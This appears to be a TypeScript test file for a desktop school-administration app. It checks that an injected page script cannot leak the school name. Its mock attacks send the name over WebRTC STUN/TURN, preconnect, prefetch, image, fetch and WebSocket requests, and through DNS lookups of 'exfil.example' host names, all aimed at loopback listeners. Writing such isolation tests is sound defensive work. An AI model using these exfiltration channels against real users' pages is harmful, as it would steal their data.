// A script injected into the main page reads the school name through the bridge and tries every way
// out that request interception does not see (WebRTC, preconnect) and those it does, to listeners on
// 127.0.0.2 and on a host name (`*.localhost`, which the browser itself resolves to loopback). None
// of them may receive a connection or a datagram; the page and its bridge keep working.
import dgram from 'node:dgram';
import fs from 'node:fs';
import net from 'node:net';
import path from 'node:path';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { createInitialSchoolSetup } from '../../backend/database';
import { getAppDataPaths } from '../../backend/files/dataPaths';
import { createTestPlatform, openAppPageWithBridge } from '../../backend/platform/testing';
import { startTestApp, type RunningTestApp } from '../support/appHarness';
import { makeTempUserData } from '../support/tempDataFolder';
import { makeTempDir, makeTestDist } from './helpers';

const SCHOOL_NAME = 'Quenda Ridge College';

type Attack = 'stun' | 'turn-tcp' | 'turn-udp' | 'preconnect' | 'prefetch' | 'image' | 'fetch' | 'websocket';
const ATTACKS: Attack[] = [
  'stun',
  'turn-tcp',
  'turn-udp',
  'preconnect',
  'prefetch',
  'image',
  'fetch',
  'websocket',
];
const TARGETS = [
  { name: 'address', host: '127.0.0.2', listenOn: '127.0.0.2' },
  { name: 'host name', host: 'exfil-probe.localhost', listenOn: '127.0.0.1' },
];

interface Listener {
  attack: Attack;
  target: string;
  host: string;
  port: number;
  received: string[];
  close(): Promise<void>;
}

/** One TCP listener and one UDP socket on the same port, recording whatever arrives. */
async function listen(attack: Attack, target: (typeof TARGETS)[number]): Promise<Listener> {
  const received: string[] = [];
  const sockets = new Set<net.Socket>();
  const tcp = net.createServer((socket) => {
    sockets.add(socket);
    received.push('tcp connection');
    socket.on('error', () => undefined);
    socket.on('close', () => sockets.delete(socket));
  });
  await new Promise<void>((resolve) => tcp.listen(0, target.listenOn, resolve));
  const port = (tcp.address() as net.AddressInfo).port;
  const udp = dgram.createSocket('udp4');
  udp.on('message', (message) => received.push(`udp datagram of ${message.length} bytes`));
  await new Promise<void>((resolve) => udp.bind(port, target.listenOn, resolve));
  return {
    attack,
    target: target.name,
    host: target.host,
    port,
    received,
    async close() {
      for (const socket of sockets) socket.destroy();
      await new Promise((resolve) => tcp.close(resolve));
      await new Promise<void>((resolve) => udp.close(() => resolve()));
    },
  };
}

describe('the main page reaches no network', () => {
  let app: RunningTestApp;
  let temp: ReturnType<typeof makeTempUserData>;
  const listeners: Listener[] = [];

  beforeAll(async () => {
    temp = makeTempUserData('tarnwick-isolation-');
    createInitialSchoolSetup(getAppDataPaths(temp.userData), { schoolName: SCHOOL_NAME, state: 'WA' });
    app = await startTestApp({ userData: temp.userData });
    for (const target of TARGETS) for (const attack of ATTACKS) listeners.push(await listen(attack, target));
  });

  afterAll(async () => {
    for (const listener of listeners) await listener.close();
    await app?.close();
    temp?.cleanup();
  });

  it('the listeners record what reaches them', async () => {
    const probe = listeners[0];
    await new Promise<void>((resolve) => {
      const socket = net.connect(probe.port, probe.host, () => socket.end(resolve));
    });
    await expect.poll(() => probe.received.length).toBe(1);
    probe.received.length = 0;
  });

  it('no attempt of an injected script reaches a listener, and the bridge still answers', async () => {
    const plan = listeners.map(({ attack, host, port }) => ({ attack, host, port }));
    const outcome = await app.page.evaluate(async (plan) => {
      type Desktop = { getAppState(): Promise<{ setup: { school: { schoolName: string } | null } }> };
      const desktop = (window as unknown as { tarnwickDesktop: Desktop }).tarnwickDesktop;
      const state = await desktop.getAppState();
      const secret = encodeURIComponent(state.setup.school?.schoolName ?? '');
      const pause = (ms: number) => new Promise((resolve) => setTimeout(resolve, ms));
      const connections: RTCPeerConnection[] = [];
      const candidates: string[] = [];
      const attempts = plan.map(async ({ attack, host, port }) => {
        const http = `http://${host}:${port}/${attack}?school=${secret}`;
        const rtc = (urls: string) => {
          const connection = new RTCPeerConnection({
            iceServers: [{ urls, username: secret, credential: secret }],
          });
          connections.push(connection);
          connection.onicecandidate = (event) => {
            if (event.candidate?.candidate) candidates.push(event.candidate.candidate);
          };
          connection.createDataChannel(secret);
          return connection.createOffer().then((offer) => connection.setLocalDescription(offer));
        };
        const link = (rel: string) => {
          const element = document.createElement('link');
          element.rel = rel;
          element.href = http;
          document.head.append(element);
        };
        switch (attack) {
          case 'stun':
            return rtc(`stun:${host}:${port}`);
          case 'turn-tcp':
            return rtc(`turn:${host}:${port}?transport=tcp`);
          case 'turn-udp':
            return rtc(`turn:${host}:${port}?transport=udp`);
          case 'preconnect':
          case 'prefetch':
            return link(attack);
          case 'image': {
            const image = new Image();
            image.src = http;
            return;
          }
          case 'fetch':
            return fetch(http, { mode: 'no-cors' }).catch(() => undefined);
          case 'websocket':
            return new Promise((resolve) => {
              const socket = new WebSocket(`ws://${host}:${port}/?school=${secret}`);
              socket.onclose = resolve;
              socket.onerror = resolve;
            });
        }
      });
      await Promise.all(attempts);
      // ICE gathering, preconnects and prefetches run on their own after the calls return.
      await pause(4000);
      for (const connection of connections) connection.close();
      return {
        schoolName: state.setup.school?.schoolName ?? null,
        relayOrServerCandidates: candidates.filter((line) => / typ (srflx|relay) /.test(line)),
      };
    }, plan);

    expect(outcome.schoolName).toBe(SCHOOL_NAME);
    expect(outcome.relayOrServerCandidates).toEqual([]);
    const reached = listeners
      .filter((listener) => listener.received.length > 0)
      .map(({ attack, target, received }) => `${attack} to the ${target}: ${received.join(', ')}`);
    expect(reached).toEqual([]);
    await app.page.getByRole('heading').first().waitFor();
  });
});

describe('host names in the page', () => {
  it('are never looked up: a server name can carry no data out through the name service', async () => {
    const folder = makeTempDir();
    const netLog = path.join(folder, 'net-log.json');
    const test = await createTestPlatform({
      userDataPath: folder,
      distPath: makeTestDist(),
      extraBrowserArgs: [`--log-net-log=${netLog}`],
    });
    try {
      const { page } = await openAppPageWithBridge(test);
      await page.evaluate(async () => {
        // WebRTC resolves its servers' names itself, past the proxy.
        const connection = new RTCPeerConnection({
          iceServers: [
            { urls: 'stun:quenda-ridge-college.exfil.example:3478' },
            {
              urls: 'turn:quenda-ridge-college.exfil.example:3478?transport=tcp',
              username: 'u',
              credential: 'c',
            },
          ],
        });
        connection.createDataChannel('x');
        await connection.setLocalDescription(await connection.createOffer());
        const link = document.createElement('link');
        link.rel = 'dns-prefetch';
        link.href = 'http://quenda-ridge-college.exfil.example/';
        document.head.append(link);
        await new Promise((resolve) => setTimeout(resolve, 2500));
        connection.close();
      });
    } finally {
      await test.close();
    }
    const log = fs.readFileSync(netLog, 'utf8');
    expect(log).toContain('"constants"');
    expect(/"(qname|hostname)":\s*"[^"]*exfil\.example/.test(log)).toBe(false);
  });
});
